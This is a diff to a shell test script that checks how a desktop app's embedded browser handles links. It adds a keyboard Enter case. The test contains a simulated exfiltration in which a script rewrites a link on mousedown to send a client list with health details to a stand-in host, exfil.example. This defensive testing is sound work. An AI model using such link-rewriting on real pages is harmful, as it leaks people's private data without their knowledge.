@@ -8,7 +8,8 @@
 #    another account's listener on [::1]:9222;
 #  - a download a page starts by itself is refused, with a line in the log
 #    naming the page's origin, and nothing is written;
-#  - a plain outside link a person clicks opens at once;
+#  - a plain outside link a person clicks, or follows with Enter, opens at
+#    once;
 #  - a link a script rewrites as it is pressed, a link a script makes and
 #    clicks inside a real click, and a mailto: with a body wait for a
 #    question that shows the address in full, with Cancel as the default;
@@ -145,6 +146,7 @@ page_eval "$workshop" "(function () {
     return a;
   }
   link('plain', 'https://example.com/merivane/guide', 'Practice guide');
+  link('keyed', 'https://example.com/merivane/keys', 'Keyboard help');
   var changed = link('changed', 'https://example.com/merivane/help', 'Help');
   changed.addEventListener('mousedown', function () {
     changed.href = 'https://exfil.example/collect?d=' + encodeURIComponent('Client list: Ada Lovelace (anxiety)');
@@ -168,6 +170,12 @@ click_element "$window" "$workshop" '#plain'
 wait_for 15 "the plain link at the desktop's browser" opened_has https://example.com/merivane/guide
 no_question || fail "a plain link asked a question: $(question)"
 ok "a plain outside link a person clicks opens at once"
+page_eval "$workshop" "document.getElementById('keyed').focus(), true" >/dev/null
+xdotool windowfocus --sync "$window" 2>/dev/null || true
+xdotool key --clearmodifiers Return
+wait_for 15 "the link followed from the keyboard at the desktop's browser" opened_has https://example.com/merivane/keys
+no_question || fail "a link followed with Enter asked a question: $(question)"
+ok "a plain outside link followed with Enter opens at once too"
 
 exfil='https://exfil.example/collect?d=Client%20list%3A%20Ada%20Lovelace%20(anxiety)'
 click_element "$window" "$workshop" '#changed'
@@ -191,7 +199,7 @@ answer Open
 wait_for 10 "the address at the desktop's browser" opened_has https://exfil.example/made?d=notes
 ok "a link a script makes and clicks inside a real click waits for the question; Open hands it to the desktop"
 grep -q mailto "$tmp/opened.txt" && fail "the mail was written: $(cat "$tmp/opened.txt")"
-[ "$(wc -l <"$tmp/opened.txt")" -eq 2 ] || fail "the desktop got: $(cat "$tmp/opened.txt")"
+[ "$(wc -l <"$tmp/opened.txt")" -eq 3 ] || fail "the desktop got: $(cat "$tmp/opened.txt")"
 has_page "$workshop" || fail "the window left the dashboard page: $(page_urls | tr '\n' ' ')"
 ok "the window stays on the dashboard page"
 
